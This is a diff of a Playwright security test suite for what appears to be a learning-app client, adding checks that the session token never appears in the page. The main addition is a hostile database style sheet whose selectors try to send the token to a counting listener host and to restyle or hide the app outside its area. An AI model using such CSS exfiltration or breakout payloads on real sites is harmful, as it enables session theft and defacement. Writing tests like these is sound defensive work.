@@ -8,8 +8,14 @@ import { courseState } from '../../demo-site/functions/course';
 import { lessonState } from '../../demo-site/lesson/state';
 import { SITE_PATHS } from '../../www/core/lib/site-calls';
 import { useStack } from '../support/stack';
-import { courseModule, goTo, loginAsStudent, logIn, withCore } from '../support/app';
+import { courseModule, goTo, loginAsStudent, logIn, readAlert, withCore } from '../support/app';
 import { loginAndOpenCourse, press, row, waitForText } from './lesson-helpers';
+import { dataState } from '../../demo-site/functions/data';
+import { addCompleted, feedbackState } from '../../demo-site/feedback/samples';
+import { solidPng } from '../../demo-site/png';
+import { openDatabase, screen } from './data-helpers';
+import { screenshotAtWidths } from '../support/screenshots';
+import { expectNoSeriousAxeViolations } from '../support/axe';
 
 /** Another loopback host that counts what reaches it. */
 async function listener(): Promise<{ url: string; hits: string[]; close(): Promise<void> }> {
@@ -24,6 +30,21 @@ async function listener(): Promise<{ url: string; hits: string[]; close(): Promi
     hits,
     close: () => new Promise((ok) => server.close(() => ok())),
   };
+}
+
+/** A listener for the tests of the running block: started before them, closed after. */
+function useListener(): { url: string; hits: string[] } {
+  const spy = { url: '', hits: [] as string[] };
+  let running: Awaited<ReturnType<typeof listener>> | undefined;
+  beforeAll(async () => {
+    running = await listener();
+    spy.url = running.url;
+    spy.hits = running.hits;
+  });
+  afterAll(async () => {
+    await running?.close();
+  });
+  return spy;
 }
 
 /** Every text the page's origin keeps: IndexedDB (keys and records), local and session storage, caches. */
@@ -55,6 +76,60 @@ function storedText(page: Page): Promise<string> {
     }
     return parts.join('\n');
   });
+}
+
+/** The session token of the site in use. */
+function tokenOf(page: Page): Promise<string> {
+  return withCore<string>(page, `return get('$vxSitesManager').getCurrentSite().getToken()`);
+}
+
+/**
+ * Where the page shows the token: every attribute and inline style of every element, in the
+ * document and in shadow roots, and the text of every style sheet.
+ */
+function tokenInPage(page: Page, token: string): Promise<string[]> {
+  return page.evaluate((t) => {
+    const found: string[] = [];
+    const visit = (root: Document | ShadowRoot) => {
+      for (const el of Array.from(root.querySelectorAll('*'))) {
+        for (const a of Array.from(el.attributes)) if (a.value.includes(t)) found.push(`<${el.localName} ${a.name}>`);
+        if (el instanceof HTMLStyleElement && (el.textContent ?? '').includes(t)) found.push('<style>');
+        if (el.shadowRoot) visit(el.shadowRoot);
+      }
+      for (const sheet of [...Array.from(root.styleSheets), ...(root.adoptedStyleSheets ?? [])]) {
+        let text = '';
+        try {
+          text = Array.from(sheet.cssRules).map((r) => r.cssText).join('\n');
+        } catch {
+          continue;
+        }
+        if (text.includes(t)) found.push(`sheet ${sheet.href ?? '(inline)'}`);
+      }
+    };
+    visit(document);
+    return found;
+  }, token);
+}
+
+/** A course file's row (the core's file component) added to the page, with the given class. */
+function showFileRow(page: Page, cls: string, file: Record<string, unknown>): Promise<null> {
+  return withCore(
+    page,
+    `const scope = get('$rootScope').$new();
+    scope.f = arg.file;
+    const el = get('$compile')('<vx-file class="' + arg.cls + '" file="f" component="vxTest" component-id="18"></vx-file>')(scope);
+    document.body.appendChild(el[0]);
+    scope.$digest();
+    return null;`,
+    { cls, file },
+  );
+}
+
+/** Every address the page asks for, from now on. */
+function watchRequests(page: Page): string[] {
+  const urls: string[] = [];
+  page.on('request', (r) => urls.push(r.url()));
+  return urls;
 }
 
 describe('attacks on the client', () => {
@@ -141,13 +216,7 @@ describe('attacks on the client', () => {
   });
 
   describe('site pages and files that try to run as the app', () => {
-    let spy: Awaited<ReturnType<typeof listener>>;
-    beforeAll(async () => {
-      spy = await listener();
-    });
-    afterAll(async () => {
-      await spy?.close();
-    });
+    const spy = useListener();
 
     /** A page that, shown anywhere, calls the other host, and once the app boots in it, leaks what the app holds. */
     const attackPage = (tag: string) =>
@@ -179,13 +248,7 @@ describe('attacks on the client', () => {
 
       // A course's file, through the same file component.
       const download = page.waitForEvent('download');
-      await withCore(page, `
-        const scope = get('$rootScope').$new();
-        scope.f = arg;
-        const el = get('$compile')('<vx-file class="sec-course-file" file="f" component="vxTest" component-id="18"></vx-file>')(scope);
-        document.body.appendChild(el[0]);
-        scope.$digest();
-        return null;`, { filename: 'handout.html', fileurl: courseFile, filesize: 100, timemodified: 1700000000 });
+      await showFileRow(page, 'sec-course-file', { filename: 'handout.html', fileurl: courseFile, filesize: 100, timemodified: 1700000000 });
       await page.locator('.sec-course-file .vx-file-open').evaluate((el: HTMLElement) => el.click());
       expect((await download).suggestedFilename()).toBe('handout.html');
 
@@ -193,6 +256,18 @@ describe('attacks on the client', () => {
       expect(popups.map((p) => p.url())).toEqual([]);
       expect(spy.hits).toEqual([]);
       expect(page.url()).toContain(stack.clientUrl);
+      await page.context().close();
+    });
+
+    it('says so when a site file can\'t be fetched, instead of opening its address with the token', async () => {
+      const { page } = await stack.open();
+      await logIn(stack, page);
+      const popups: Page[] = [];
+      page.context().on('page', (p) => popups.push(p));
+      await showFileRow(page, 'sec-missing-file', { filename: 'gone.pdf', fileurl: stack.site.fileUrl('18/mod_resource/content/0/gone.pdf'), filesize: 100, timemodified: 1700000000 });
+      await page.locator('.sec-missing-file .vx-file-open').evaluate((el: HTMLElement) => el.click());
+      expect(await readAlert(page)).toBe('Error downloading file.');
+      expect(popups.map((p) => p.url())).toEqual([]);
       await page.context().close();
     });
 
@@ -270,5 +345,200 @@ describe('attacks on the client', () => {
     } finally {
       stack.site.addFunction('tool_mobile_get_public_config', () => config, true);
     }
+  });
+
+  describe('a database style sheet written to read the token and restyle the app', () => {
+    const spy = useListener();
+
+    /** What the sheet could change outside the database's area. */
+    const outside = (page: Page) =>
+      page.evaluate(() => {
+        const look = (el: Element | null) => {
+          if (!el) return 'missing';
+          const c = getComputedStyle(el);
+          return [c.display, c.visibility, c.backgroundColor, c.color, c.outlineStyle, c.position, c.opacity].join(' ');
+        };
+        const view = document.querySelectorAll('ui-view[name="site"]');
+        return {
+          html: look(document.documentElement),
+          body: look(document.body),
+          header: look(view[view.length - 1]?.querySelector('ion-header') ?? null),
+          menu: look(document.querySelector('ion-menu')),
+        };
+      });
+
+    it('keeps it inside the database: no token to another host, nothing outside restyled, its @media rules applied', async () => {
+      const db = dataState(stack.site).databases.find((d) => d.id === 1)!;
+      const before = db.templates.csstemplate;
+      const leaf = stack.site.addFile('13/mod_data/content/0/leaf.png', solidPng(16, [40, 160, 60]), 'image/png');
+      db.templates.csstemplate = [
+        `img[src*="token="]{background-image:url(${spy.url}/src-token)}`,
+        `a[href*="token="]{background-image:url(${spy.url}/href-token)}`,
+        `.flora-meta img{background-image:url(${spy.url}/any-image)}`,
+        '.flora-entry{content:"}"} body{background-color:rgb(255,0,0) !important}',
+        '.flora-entry{background:url(x})} html{outline:9px solid rgb(255,0,0)}',
+        '.flora-entry{body:has(&){color:rgb(255,0,0)} & h3{letter-spacing:3px}}',
+        '.flora-entry{position:fixed;inset:0;z-index:99999}',
+        'ion-header, ion-menu{display:none}',
+        '@media (max-width: 600px){.flora-entry h3{text-transform:uppercase}}',
+        '@media (min-width: 601px){.flora-entry h3{text-decoration-line:underline}}',
+        `.flora-intro{background-image:url("${leaf}")}`,
+      ].join('\n');
+      try {
+        const { page } = await stack.open();
+        const requests = watchRequests(page);
+        await page.setViewportSize({ width: 390, height: 844 });
+        await logIn(stack, page);
+        await page.locator('.vx-courses-mycourses').waitFor();
+        const clean = await outside(page);
+        await page.locator('.vx-courses-mycourses vx-course-list-progress', { hasText: 'Introduction to Botany' }).locator('.vx-course-card-link').click();
+        await page.locator('#vx-course-module-13 .vx-module-title').click();
+        await page.waitForURL(/#\/site\/mod_data/);
+        const h3 = screen(page).locator('.flora-entry h3').first();
+        // Its own rules apply, nested and phone ones included, and its picture comes from the app's copy.
+        const wait = { timeout: 10000 };
+        await expect.poll(() => h3.evaluate((el) => [getComputedStyle(el).letterSpacing, getComputedStyle(el).textTransform].join(' ')), wait).toBe('3px uppercase');
+        await expect.poll(() => screen(page).locator('.flora-intro').evaluate((el) => getComputedStyle(el).backgroundImage), wait).toMatch(/^url\("blob:/);
+        await expect.poll(() => screen(page).locator('.flora-meta img').first().evaluate((el: HTMLImageElement) => el.naturalWidth), wait).toBeGreaterThan(0);
+        expect(await screen(page).locator('.flora-entry').first().evaluate((el) => getComputedStyle(el).position)).not.toBe('fixed');
+        expect(await outside(page)).toEqual(clean);
+        await page.setViewportSize({ width: 1280, height: 800 });
+        await expect.poll(() => h3.evaluate((el) => [getComputedStyle(el).textTransform, getComputedStyle(el).textDecorationLine].join(' ')), wait).toBe('none underline');
+        await page.screenshot({ path: '/tmp/sec-data-css.png' });
+
+        const token = await tokenOf(page);
+        expect(await tokenInPage(page, token)).toEqual([]);
+        expect(spy.hits).toEqual([]);
+        const site = new URL(stack.siteUrl).origin;
+        expect(requests.filter((u) => u.startsWith(spy.url))).toEqual([]);
+        expect(requests.filter((u) => u.includes(token) && new URL(u).origin !== site)).toEqual([]);
+        await page.context().close();
+      } finally {
+        db.templates.csstemplate = before;
+      }
+    });
+  });
+  describe('the token never stands in the page', () => {
+    const BOTANY = 'Introduction to Botany';
+    const view = (page: Page) => page.locator('ui-view[name="site"]').last();
+
+    /** Logs in and opens a module of the botany course from its row. */
+    async function openModule(page: Page, username: string, cmid: number, url: RegExp): Promise<void> {
+      await logIn(stack, page, username);
+      await page.locator('.vx-courses-mycourses vx-course-list-progress', { hasText: BOTANY }).locator('.vx-course-card-link').click();
+      await page.locator(`#vx-course-module-${cmid} .vx-module-title`).click();
+      await page.waitForURL(url);
+    }
+
+    /**
+     * Once the screen's pictures have loaded, from the app's copies: nowhere in the page is
+     * the token. Named screens are looked at on a phone and a desktop, with the axe check.
+     */
+    async function swept(page: Page, pictures: string, token: string, name?: string): Promise<void> {
+      const shown = view(page).locator(pictures);
+      await shown.first().waitFor();
+      await expect
+        .poll(() => shown.evaluateAll((imgs) => imgs.map((i) => (i as HTMLImageElement).naturalWidth > 0 && (i as HTMLImageElement).src.startsWith('blob:'))), { timeout: 10000 })
+        .not.toContain(false);
+      expect(await tokenInPage(page, token)).toEqual([]);
+      if (!name) return;
+      const size = page.viewportSize();
+      await screenshotAtWidths(page, `security-${name}`);
+      await expectNoSeriousAxeViolations(page);
+      if (size) await page.setViewportSize(size);
+    }
+
+    it('feedback: the reports\' avatars load, and the guest talk form with its captcha is sent', async () => {
+      // Amira, a user of the site with a picture, answered the survey first.
+      const state = feedbackState(stack.site);
+      const survey = state.feedbacks.find((f) => f.id === 501)!;
+      const amira = stack.site.users.find((u) => u.username === 'amira')!;
+      if (!survey.completed.some((a) => a.userid === amira.id)) {
+        addCompleted(state, survey, { id: amira.id, fullname: `${amira.firstname} ${amira.lastname}`, groupid: 1 }, new Map([[5103, 'Yes']]), Math.floor(Date.now() / 1000));
+        survey.completed.unshift(survey.completed.pop()!);
+      }
+      const { page } = await stack.open();
+      await openModule(page, 'teacher', 500, /#\/site\/mod_feedback$/);
+      const token = await tokenOf(page);
+      await view(page).locator('.vxa-mod-feedback-completed-count .vx-badge').filter({ hasText: /\d+/ }).waitFor();
+      expect(await tokenInPage(page, token)).toEqual([]);
+      await view(page).locator('.vxa-mod-feedback-completed-count').click();
+      await page.waitForURL(/mod_feedback-respondents/);
+      await swept(page, '.vxa-mod-feedback-attempt img.vx-avatar', token, 'feedback-respondents');
+      await page.setViewportSize({ width: 390, height: 844 });
+      await view(page).locator('.vxa-mod-feedback-attempt', { hasText: 'Amira' }).click();
+      await page.waitForURL(/mod_feedback-attempt/);
+      await swept(page, '.vxa-mod-feedback-attempt-user img.vx-avatar', token, 'feedback-attempt');
+      await withCore(page, `return get('$vxaModFeedbackHelper').openFeature('nonrespondents', arg, 2, 0)`, await withCore(page, `return get('$vxCourse').getModuleBasicInfo(500)`));
+      await page.waitForURL(/mod_feedback-nonrespondents/);
+      await swept(page, '.vxa-mod-feedback-user img.vx-avatar', token, 'feedback-nonrespondents');
+      await page.context().close();
+
+      const student = (await stack.open()).page;
+      await openModule(student, 'student', 502, /#\/site\/mod_feedback$/);
+      await view(student).locator('.vxa-mod-feedback-answer').click();
+      await student.waitForURL(/mod_feedback-form/);
+      await swept(student, '.vxa-mod-feedback-captcha img', await tokenOf(student), 'feedback-captcha');
+      await view(student).locator('.vxa-mod-feedback-item[data-item-id="5301"] input').fill('How long do seeds keep?');
+      await view(student).locator('.vxa-mod-feedback-captcha input').fill('any words');
+      await view(student).locator('.vxa-mod-feedback-submit').click();
+      await view(student).locator('.vxa-mod-feedback-completed').waitFor();
+      const talk = feedbackState(stack.site).feedbacks.find((f) => f.id === 503)!;
+      expect(talk.completed.find((a) => a.userid === 3)?.values.get(5301)).toBe('How long do seeds keep?');
+      await student.context().close();
+    });
+
+    it('database: the list, an entry and the editor', async () => {
+      const { page } = await stack.open();
+      await openDatabase(stack, page, 'teacher');
+      const token = await tokenOf(page);
+      await swept(page, '.flora-meta img.vx-avatar', token, 'database-index');
+      await view(page).locator('.flora-entry').first().locator('.vxa-data-more').click();
+      await page.waitForURL(/#\/site\/mod_data-entry/);
+      await swept(page, '.flora-meta img.vx-avatar', token);
+      await page.locator('ion-header:visible vx-back-button ion-button').last().click();
+      await page.waitForURL(/#\/site\/mod_data$/);
+      await screen(page).locator('vx-screen-header vx-context-menu ion-button').click();
+      await page.locator('ion-popover .vx-context-menu-list ion-item', { hasText: 'Add entries' }).click();
+      await page.waitForURL(/#\/site\/mod_data-edit/);
+      await view(page).locator('.flora-form').waitFor();
+      expect(await tokenInPage(page, token)).toEqual([]);
+      await page.context().close();
+    });
+
+    it('workshop: the report, a submission and an assessment', async () => {
+      const { page } = await stack.open();
+      await openModule(page, 'teacher', 305, /#\/site\/mod_workshop/);
+      const token = await tokenOf(page);
+      const entries = view(page).locator('.vxa-mod-workshop-report vxa-mod-workshop-submission');
+      await swept(page, '.vxa-mod-workshop-report img.vx-avatar', token);
+      await entries.filter({ hasText: 'Root systems: Sam' }).locator('ion-item').click();
+      await page.waitForURL(/mod_workshop-submission/);
+      await swept(page, '.vxa-mod-workshop-received img.vx-avatar', token, 'workshop-submission');
+      await view(page).locator('.vxa-mod-workshop-received vxa-mod-workshop-assessment').first().locator('ion-item').click();
+      await page.waitForURL(/mod_workshop-assessment/);
+      await swept(page, 'img.vx-avatar', token);
+      await page.context().close();
+    });
+
+    it('lesson: the player, the reports and a student\'s retake', async () => {
+      const page = await loginAndOpenCourse(stack, 'teacher');
+      const token = await tokenOf(page);
+      await row(page, 'Parts of a flower').click();
+      await page.locator('.vxa-mod-lesson-reports-tab').click();
+      await swept(page, '.vxa-mod-lesson-student img.vx-avatar', token);
+      await page.locator('.vxa-mod-lesson-student', { hasText: 'Amira Haddad' }).click();
+      await waitForText(page, 'Detailed statistics');
+      await swept(page, 'img.vx-avatar', token);
+      await page.context().close();
+
+      const student = await loginAndOpenCourse(stack, 'student');
+      await row(student, 'Parts of a flower').click();
+      await press(student, 'Start');
+      await student.waitForURL(/mod_lesson-player/);
+      await student.locator('.vxa-mod-lesson-menu-button').last().waitFor();
+      expect(await tokenInPage(student, await tokenOf(student))).toEqual([]);
+      await student.context().close();
+    });
   });
 });
